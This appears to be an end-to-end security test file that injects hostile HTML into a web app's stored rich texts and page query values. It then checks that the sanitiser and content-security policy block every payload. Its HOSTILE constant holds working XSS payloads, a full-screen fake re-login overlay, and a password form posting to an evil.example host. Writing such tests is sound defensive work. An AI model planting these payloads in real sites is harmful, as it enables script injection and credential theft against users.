import fs from 'node:fs';
import path from 'node:path';
import { expect, test, type Page, type Request } from './fixtures';
import { computeBirthdayCode } from '../src/birthday';
import { e2eDatabase, signedInUser } from './database';
import { shoot } from './shots';
import { settled } from './test-run';

/**
 * Hostile HTML wherever the app shows rich text or a page-query value: the server's own texts (every
 * stored text with markup gets the payload appended) and every value a page reads from its query.
 * Nothing of it may run, reach another host, or draw over the page outside its own box.
 */

const MARK = '点此领取奖励';
const OVERLAY = '请重新登录';
const HOSTILE = [
  `<img src="x" onerror="window.__pwned='img'">`,
  `<script>window.__pwned='script'</script>`,
  `<svg><animate onbegin="window.__pwned='svg'" attributeName="x" dur="1s"></animate></svg>`,
  `<iframe srcdoc="<script>parent.__pwned='iframe'</script>"></iframe>`,
  `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#c00;color:#fff">${OVERLAY}</div>`,
  `<img src="https://evil.example/track.png" style="position:fixed;inset:0;width:100vw;height:100vh">`,
  `<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css">`,
  `<form action="https://evil.example/steal"><input name="pwd" placeholder="密码"><button>提交</button></form>`,
  `<meta http-equiv="refresh" content="0;url=https://evil.example/">`,
  `<a href="javascript:window.__pwned='link'">${MARK}</a>`,
].join('');

/**
 * Every stored text that holds markup (the texts the app shows as rich text) gets the payload, or,
 * once the journey is done, loses it again: the journeys after this one share the database.
 */
function poisonServerTexts(undo = false): void {
  const db = e2eDatabase();
  try {
    const tables = db
      .prepare("SELECT name FROM sqlite_master WHERE type = 'table' AND name NOT LIKE 'sqlite_%'")
      .all() as { name: string }[];
    for (const { name } of tables) {
      const columns = db.prepare(`SELECT name, type FROM pragma_table_info(?)`).all(name) as {
        name: string;
        type: string;
      }[];
      for (const column of columns.filter((c) => /TEXT|CHAR|^$/i.test(c.type))) {
        const col = `"${column.name}"`;
        const update = undo
          ? `UPDATE "${name}" SET ${col} = replace(${col}, ?, '') WHERE ${col} LIKE '%<%'`
          : `UPDATE "${name}" SET ${col} = ${col} || ? WHERE ${col} LIKE '%<%'`;
        try {
          db.prepare(update).run(HOSTILE);
        } catch (err) {
          // the operators' audit record refuses every change: it is no content the app shows
          if (!/append-only/.test(String(err))) throw err;
        }
      }
    }
  } finally {
    db.close();
  }
}

/** The query the home page opens the report with, for a birth date. */
function reportQuery(date: string): Record<string, string> {
  const code = computeBirthdayCode(date);
  return {
    birthday: JSON.stringify(code.birthday),
    miss: JSON.stringify(code.missing_number),
    waixin: String(code.waixin),
    neixin: String(code.neixin),
    date,
  };
}

/** Ids of the seeded tests by question type. */
function testIdOf(tmlx: number): number {
  const db = e2eDatabase();
  try {
    return (db.prepare('SELECT id FROM test_products WHERE tmlx = ? ORDER BY id LIMIT 1').get(tmlx) as { id: number })
      .id;
  } finally {
    db.close();
  }
}

/** Every query name a page of the app reads, taken from the pages' own code. */
function queryNames(): string[] {
  const names = new Set<string>();
  const walk = (dir: string): void => {
    for (const entry of fs.readdirSync(dir, { withFileTypes: true })) {
      const file = path.join(dir, entry.name);
      if (entry.isDirectory()) walk(file);
      else if (/\.(ts|vue)$/.test(entry.name) && !entry.name.includes('.test.')) {
        for (const match of fs.readFileSync(file, 'utf8').matchAll(/\bquery\??\.([A-Za-z_]\w*)/g)) names.add(match[1]);
      }
    }
  };
  walk('src');
  return [...names];
}

/** The registered pages, read from the registry. */
function registeredPages(): string[] {
  const registry = fs.readFileSync('src/app/pages.ts', 'utf8');
  return [...registry.matchAll(/path: '([^']+)'/g)].map((m) => m[1]);
}

interface Watch {
  offHost: string[];
  dialogs: string[];
  /** requests sent and not yet answered */
  pending: Set<Request>;
}

/**
 * Watches a tab for dialogs, for requests to any host but the app's own and for the requests still
 * unanswered. Its clock is the test's: the pages' own timers are moved on, not waited for.
 */
async function watch(page: Page): Promise<Watch> {
  const seen: Watch = { offHost: [], dialogs: [], pending: new Set() };
  await page.clock.install();
  page.on('request', (request) => seen.pending.add(request));
  page.on('requestfinished', (request) => seen.pending.delete(request));
  page.on('requestfailed', (request) => seen.pending.delete(request));
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  await page.route(
    (url) => url.hostname !== '127.0.0.1',
    (route) => {
      seen.offHost.push(route.request().url());
      void route.abort();
    },
  );
  return seen;
}

/**
 * No script ran, no dialog opened, nothing left the app's host (when `offHost` is watched), and at
 * every point of a grid over the screen the topmost element is either outside the shown texts or
 * inside the box of the text it belongs to.
 */
async function expectHarmless(page: Page, seen: Watch, where: string, offHost = true): Promise<void> {
  // the pages read their texts up to 1500 ms after load: past that, and until every text has come
  await page.clock.runFor(1800);
  await settled(page);
  await expect.poll(() => seen.pending.size, { message: `${where}: requests still unanswered` }).toBe(0);
  await settled(page);
  const found = await page.evaluate(() => {
    const w = window as unknown as { __pwned?: string };
    const covered: string[] = [];
    for (let x = 10; x < innerWidth; x += 60) {
      for (let y = 10; y < innerHeight; y += 60) {
        const hit = document.elementFromPoint(x, y);
        const box = hit?.closest('.rich-text')?.getBoundingClientRect();
        if (box && (x < box.left - 1 || x > box.right + 1 || y < box.top - 1 || y > box.bottom + 1))
          covered.push(`${x},${y}`);
      }
    }
    const styles = document.querySelectorAll(
      '.rich-text style, .rich-text link, .rich-text meta, .rich-text iframe, .rich-text form',
    ).length;
    return { pwned: w.__pwned ?? null, covered, styles };
  });
  expect({ where, ...found, offHost: offHost ? seen.offHost : [], dialogs: seen.dialogs }).toEqual({
    where,
    pwned: null,
    covered: [],
    styles: 0,
    offHost: [],
    dialogs: [],
  });
}

/** Opens a page anew by its address, as a link would. */
async function open(page: Page, pagePath: string, query: Record<string, string>): Promise<void> {
  await page.goto('about:blank');
  await page.goto(
    `/#/${pagePath}?${Object.entries(query)
      .map(([k, v]) => `${k}=${encodeURIComponent(v)}`)
      .join('&')}`,
  );
}

test.beforeAll(async ({ request }) => {
  fs.mkdirSync('/tmp/shots-security', { recursive: true });
  poisonServerTexts();
  // replies the server keeps ready from earlier journeys hold the texts as they were
  expect((await request.post('/e2e/content-changed')).ok()).toBe(true);
});

test.afterAll(async ({ request }) => {
  poisonServerTexts(true);
  expect((await request.post('/e2e/content-changed')).ok()).toBe(true);
});

/** The places that show rich text or page-query text, each fed the payload. */
async function visitPlaces(page: Page, bypassCSP: boolean): Promise<void> {
  await signedInUser(page, { uname: HOSTILE.slice(0, 60) });
  const seen = await watch(page);
  const hostileTotals = JSON.stringify({ [HOSTILE]: 1, A: HOSTILE, B: 12, C: 3, E: 1, F: 2, G: 30, L: 2 });
  // where, page, query, and whether the payload's words reach the screen there
  const places: [string, string, Record<string, string>, boolean][] = [
    // a whole report (so that its texts show) under a hostile name
    ['the birthday report', 'pages/content/password', { ...reportQuery('1990-05-17'), user_name: HOSTILE }, true],
    [
      'an unreadable report address',
      'pages/content/password',
      { user_name: HOSTILE, date: HOSTILE, birthday: hostileTotals, miss: HOSTILE },
      false,
    ],
    ['the VIP offer', 'pages/user/vip', {}, true],
    ['a total and its band', 'pages/content/jieguo', { id: String(testIdOf(1)), all_fraction: HOSTILE }, true],
    ['a verdict letter', 'pages/content/jieguo2', { id: String(testIdOf(2)), all_fraction: HOSTILE }, true],
    [
      'sixteen factors',
      'pages/content/jieguo3',
      { id: String(testIdOf(3)), myall: JSON.stringify({ A: 12, B: 3, C: 8 }) },
      true,
    ],
    [
      'eight scales',
      'pages/content/jieguo4',
      { id: String(testIdOf(4)), myall: JSON.stringify({ A: 9, B: 2, L: 1 }) },
      true,
    ],
    [
      'the winning scale',
      'pages/content/jieguo5',
      { id: String(testIdOf(5)), myall: JSON.stringify({ A: 9, B: 2, C: 1, E: 0, F: 0, G: 0 }) },
      true,
    ],
    ['ten factors', 'pages/content/jieguo6', { id: String(testIdOf(6)), myall: hostileTotals }, false],
    ['a picture test text', 'pages/content/jieguot', { id: String(testIdOf(7)), all_fraction: HOSTILE }, true],
  ];
  for (const [where, pagePath, query, shown] of places) {
    await open(page, pagePath, query);
    await expectHarmless(page, seen, where, !bypassCSP);
    // the payload did arrive: its words are on the page, as text or inside the text's own box
    if (shown) await expect(page.getByText(MARK).first(), where).toBeAttached();
    if (!bypassCSP) await shoot(page, `hostile-${pagePath.split('/').pop()}.png`);
  }
}

// Under the policy the app is served with, nothing may even reach another host; with the policy off,
// the sanitiser alone must keep every script from running and every element in its box.
test('as served, under its content-security policy: the rich texts of the server and the texts of a page query run nothing and cover nothing', async ({
  page,
}) => {
  test.setTimeout(90_000);
  await visitPlaces(page, false);
});

test.describe('with the content-security policy switched off: the sanitiser alone', () => {
  test.use({ bypassCSP: true });

  test('the rich texts of the server and the texts of a page query run nothing and cover nothing', async ({ page }) => {
    test.setTimeout(90_000);
    await visitPlaces(page, true);
  });
  test('every registered page, given hostile values under every query name the app reads', async ({ page }) => {
    test.setTimeout(360_000);
    await signedInUser(page);
    const seen = await watch(page);
    const query = Object.fromEntries(queryNames().map((name) => [name, HOSTILE]));
    expect(Object.keys(query)).toEqual(expect.arrayContaining(['id', 'all_fraction', 'user_name']));
    for (const pagePath of registeredPages()) {
      await open(page, pagePath, query);
      await expectHarmless(page, seen, pagePath, false);
    }
  });
});
